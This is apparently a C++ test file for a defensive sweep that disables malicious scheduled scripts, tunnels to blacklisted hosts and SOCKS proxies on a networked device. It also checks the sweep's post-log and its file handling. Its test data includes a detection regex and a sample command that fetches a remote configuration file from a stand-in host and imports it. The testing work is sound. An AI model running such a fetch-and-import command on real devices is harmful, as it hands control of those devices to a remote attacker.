// The malicious-configuration sweep: the scheduled-script pattern against
// grep -E, host names taken literally, the stores it changes, SOCKS and the
// post-log.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <random>
#include <set>

#include "platform/qmsg/keys.h"
#include "platform/qmsg/store.h"
#include "tools/startguard/build_data.h"
#include "tools/startguard/device_mode.h"
#include "tools/startguard/sweep.h"
#include "tests/support/shell.h"
#include "tools/startguard/tests/guard_env.h"

namespace {

using sgt::Root;

// In the C locale [ -~] is any printable ASCII character. The id is matched only as far as its
// third dash, in lower-case hex.
const char kPattern[] = "fetch[ -~]*/poll/[a-f0-9]{8}-[a-f0-9]{4}-[a-f0-9]{4}-[ -~]*import";

using testsupport::shellOutput;

// grep serves as the reference: each script becomes one line of a file, and the lines grep reports
// must be the scripts that maliciousScript picks. The fixed seed repeats the same scripts at every
// run.
TEST(Sweep, ScriptPatternAgreesWithGrep) {
  // Scripts built from pieces near the pattern's edges.
  const char* pieces[] = {"fetch", "/tool fetch url=", "http://h/", "/poll/", "0123abcd", "-", "ab12", "cdef",
                          "ABCD",  "12345678",        "import",    " ",      "\t",       "\n", "x", "/import",
                          "poll",  "fetch mode=https", "\x01",     "\x7f",   "9f9f",     "e0e0e0e0", "dst-path=a.rsc;"};
  std::mt19937 rng(5);
  Root r;
  std::vector<std::string> scripts;
  for (int i = 0; i < 3000; ++i) {
    std::string s;
    int n = 1 + rng() % 14;
    for (int k = 0; k < n; ++k) s += pieces[rng() % (sizeof pieces / sizeof *pieces)];
    scripts.push_back(s);
  }
  // Three fixed cases: a plain match, the same with upper-case hex, which must not match, and one
  // that matches only because its newline and its 0x01 byte are treated as spaces.
  scripts.push_back("/tool fetch url=http://x/poll/0123abcd-ab12-cdef-9f9f-e0e0e0e0 ; /import a.rsc");
  scripts.push_back("/tool fetch url=http://x/poll/0123ABCD-ab12-cdef-9f9f-e0e0e0e0 ; /import a.rsc");
  scripts.push_back("fetch\n/poll/12345678-abcd-ef01-\x01import");
  std::string lines;
  for (const std::string& s : scripts) {
    std::string t = s;
    // Bytes outside 32 to 126 become spaces. Without this a newline inside a script would split it
    // over two lines, and line n would no longer be script n - 1.
    for (char& c : t)
      if ((unsigned char)c < 32 || (unsigned char)c > 126) c = ' ';
    lines += t + "\n";
  }
  r.put("/scripts", lines);
  // grep -n puts the line number and a colon first, and cut keeps the number. LC_ALL=C makes the
  // range [ -~] go by byte value.
  std::string hits = shellOutput(std::string("LC_ALL=C grep -n -E '") + kPattern + "' " + r.dir + "/scripts | cut -d: -f1");
  std::set<int> grepSays;
  for (size_t p = 0; p < hits.size();) {
    size_t e = hits.find('\n', p);
    grepSays.insert(std::stoi(hits.substr(p, e - p)) - 1);
    p = e + 1;
  }
  sg::SweepPatterns pats(sg::kMaliciousHosts);
  int matched = 0;
  for (size_t i = 0; i < scripts.size(); ++i) {
    bool ours = pats.maliciousScript(string(scripts[i].data(), unsigned(scripts[i].size())));
    EXPECT_EQ(ours, grepSays.count(int(i)) == 1) << i << ": " << scripts[i];
    matched += ours;
  }
  EXPECT_GT(matched, 1);
  EXPECT_TRUE(pats.maliciousScript("fetch\n/poll/12345678-abcd-ef01-\x01import"));
  EXPECT_FALSE(pats.maliciousScript("fetch /poll/0123ABCD-ab12-cdef-x import"));
}

TEST(Sweep, HostNamesAreLiteralAndWhole) {
  const char* const names[] = {"a.b", "vpn.example.net"};
  sg::NameList list = {names, 2};
  sg::SweepPatterns p(list);
  EXPECT_EQ(std::string(sg::SweepPatterns::hostPattern(list).c_str()), "^(a\\.b|vpn\\.example\\.net)$");
  struct Case {
    const char* host;
    bool want;
  };
  const Case cases[] = {
      {"a.b", true},          {"A.B", true},          {"axb", false},    {"xa.bx", false},
      {"a.b.c", false},       {"ca.b", false},        {"", false},       {"vpn.example.net", true},
      {"VPN.Example.NET", true}, {"vpnxexample.net", false}, {"vpn.example.net.", false},
  };
  for (const Case& c : cases) EXPECT_EQ(p.maliciousHost(c.host), c.want) << c.host;
  // Names with the other special characters stay literal too.
  const char* const odd[] = {"h(1)+[x]*?.{2}$^|\\"};
  sg::NameList oddList = {odd, 1};
  sg::SweepPatterns q(oddList);
  EXPECT_TRUE(q.maliciousHost(odd[0]));
  EXPECT_FALSE(q.maliciousHost("h1x"));
  // The build's own list.
  sg::SweepPatterns b(sg::kMaliciousHosts);
  for (unsigned i = 0; i < sg::kMaliciousHosts.count; ++i) EXPECT_TRUE(b.maliciousHost(sg::kMaliciousHosts.names[i]));
  EXPECT_FALSE(b.maliciousHost("updxweathered-cache.example"));
}

// The flag and the comment are set only when asked for, so a test can tell an absent field from a
// false or empty one.
zl::message script(const char* text, bool disabled = false, const char* comment = "") {
  zl::message m;
  m.set(zl::string_id(301), text);
  if (disabled) m.set(STD_DISABLED, true);
  if (*comment) m.set(STD_COMMENT, comment);
  return m;
}

// The host and the disabled flag sit in the nested message 0x10008, while type, removal mark and
// comment belong to the outer record. The sweep has to change both levels.
zl::message tunnel(unsigned type, const char* host, bool disabled = false, unsigned removed = 0) {
  zl::message s;
  s.set(zl::string_id(224), host);
  if (disabled) s.set(STD_DISABLED, true);
  zl::message m;
  m.set(zl::u32_id(0x10001), type);
  m.set(zl::message_id(0x10008), s);
  if (removed) m.set(STD_REMOVED, removed);
  m.set(STD_COMMENT, "to the office");
  return m;
}

const char kBad[] = "/tool fetch url=http://x/poll/0123abcd-ab12-cdef-9f9f-e0e0e0e0 dst=a.rsc; /import a.rsc";
// Has to be a name startguard takes as malicious, or none of the tunnels below would be disabled.
const char kHost[] = "sync.tar-bell.example";

TEST(Sweep, StoresChangedAndPostLogJoined) {
  Root r;
  {
    // The block ends the stores' lifetime before the program runs over the same root.
    zl::Store s("/zelu/store/scheduler");
    s.set(1, script(kBad));
    s.set(2, script(kBad, true));
    s.set(3, script("/system backup save"));
    s.set(4, script(kBad, false, "nightly"));
    zl::Store d("/zelu/store/net/devices");
    d.set(10, tunnel(11, kHost));
    d.set(11, tunnel(34, "SYNC.TAR-BELL.EXAMPLE"));
    d.set(12, tunnel(12, kHost));         // not a tunnel type
    d.set(13, tunnel(11, kHost, true));   // already disabled
    d.set(14, tunnel(11, kHost, false, 1));  // removed
    d.set(15, tunnel(11, "syncxtar-bell.example"));
    zl::Store k("/zelu/store/www/socks/config");
    zl::message on;
    on.set(zl::bool_id(1), true);
    k.set(0, on);
  }
  // Earlier text must survive: entries are added at the end, with no separator.
  r.put("/flash/postlog", "earlier;");
  ASSERT_EQ(r.run(), 0);
  EXPECT_EQ(r.output(), "");
  zl::Store s("/zelu/store/scheduler");
  EXPECT_TRUE(s.get(1).get(STD_DISABLED, false));
  EXPECT_EQ(std::string(s.get(1).get(STD_COMMENT).c_str()), "Disabled as known malicious configuration");
  EXPECT_FALSE(s.get(2).has(STD_COMMENT));  // disabled scripts are never examined
  EXPECT_FALSE(s.get(3).get(STD_DISABLED, false));
  // The note goes in front of an existing comment, joined by a carriage return and newline; record
  // 1 had no comment and gets the note alone.
  EXPECT_EQ(std::string(s.get(4).get(STD_COMMENT).c_str()), "Disabled as known malicious configuration\r\nnightly");
  zl::Store d("/zelu/store/net/devices");
  for (unsigned id : {10u, 11u}) {
    zl::message rec = d.get(id);
    // Disabling goes into the nested message; the outer record gets only the comment.
    EXPECT_TRUE(rec.get(zl::message_id(0x10008)).get(STD_DISABLED, false)) << id;
    EXPECT_FALSE(rec.has(STD_DISABLED)) << id;
    EXPECT_EQ(std::string(rec.get(STD_COMMENT).c_str()), "Disabled as known malicious configuration\r\nto the office");
  }
  for (unsigned id : {12u, 14u, 15u}) {
    EXPECT_FALSE(d.get(id).get(zl::message_id(0x10008)).get(STD_DISABLED, false)) << id;
    EXPECT_EQ(std::string(d.get(id).get(STD_COMMENT).c_str()), "to the office") << id;
  }
  zl::Store k("/zelu/store/www/socks/config");
  EXPECT_FALSE(k.get(0).get(zl::bool_id(1), true));
  // One entry per store, not per record: two scripts and two tunnels were disabled, yet each path
  // appears once. The order is scheduler, interfaces, SOCKS.
  EXPECT_EQ(r.postlog(),
            "earlier;Found and disabled malicious configuration in /system/scheduler"
            "Found and disabled malicious configuration in /interface"
            "Disabled /ip/socks");
  // The device is flagged from now on, in the value and in the stored mode.
  EXPECT_EQ(r.value().flagged, 1);
  bool ok;
  EXPECT_TRUE(zl::OMXMode::loadMsg(&ok).get(sg::MODE_CURRENT).get(sg::MODE_FLAGGED, false));
}

// SOCKS is switched off only where the device is flagged and switch 12 leaves the sweep on. The
// post-log gets an entry only for a change, so SOCKS that was already off leaves it empty.
TEST(Sweep, FlaggedDeviceHasSocksSwitchedOffAtEveryStart) {
  struct Case {
    const char* what;
    bool flagged;
    bool socksOn;
    bool sweepOn;
    const char* wantPostlog;
    bool wantSocks;
  };
  const Case cases[] = {
      {"flagged, SOCKS on", true, true, true, "Disabled /ip/socks", false},
      {"flagged, SOCKS off", true, false, true, "", false},
      {"not flagged", false, true, true, "", true},
      {"sweep switched off", true, true, false, "", true},
  };
  for (const Case& c : cases) {
    Root r;
    zl::message cur;
    cur.set(sg::MODE_ID, 0u);
    if (c.flagged) cur.set(sg::MODE_FLAGGED, true);
    if (!c.sweepOn) cur.set(zl::bool_id(12), false);
    zl::message m;
    m.set(sg::MODE_CURRENT, cur);
    zl::OMXMode::saveMsg(m);
    {
      zl::Store k("/zelu/store/www/socks/config");
      zl::message rec;
      rec.set(zl::bool_id(1), c.socksOn);
      k.set(0, rec);
    }
    struct stat before;
    stat((r.dir + "/zelu/store/www/socks/config").c_str(), &before);
    ASSERT_EQ(r.run(), 0);
    EXPECT_EQ(r.postlog(), c.wantPostlog) << c.what;
    zl::Store k("/zelu/store/www/socks/config");
    EXPECT_EQ(k.get(0).get(zl::bool_id(1), false), c.wantSocks) << c.what;
    EXPECT_EQ(r.value().flagged, c.flagged ? 1 : 0) << c.what;
  }
}

TEST(Sweep, PostLogModeAndLinks) {
  Root r;
  {
    zl::Store s("/zelu/store/scheduler");
    s.set(1, script(kBad));
  }
  // The program inherits this mask, so the 0644 below must come from the program and not from a
  // umask that happens to remove the write bits.
  umask(0);
  ASSERT_EQ(r.run(), 0);
  umask(022);
  struct stat st;
  ASSERT_EQ(stat((r.dir + "/flash/postlog").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0644u);
  // A post-log that is a link is not followed: the entry is dropped.
  Root l;
  {
    // Constructing l pointed OMBRELIX_ROOT at its own directory while r still exists, so this
    // store belongs to l.
    zl::Store s("/zelu/store/scheduler");
    s.set(1, script(kBad));
  }
  // The target exists beforehand, so a write through the link would land in it and show up.
  l.put("/target", "");
  ASSERT_EQ(symlink((l.dir + "/target").c_str(), (l.dir + "/flash/postlog").c_str()), 0);
  ASSERT_EQ(l.run(), 0);
  EXPECT_EQ(sgt::slurp(l.dir + "/target"), "");
  // The script was disabled all the same.
  zl::Store s("/zelu/store/scheduler");
  EXPECT_TRUE(s.get(1).get(STD_DISABLED, false));
}

}  // namespace
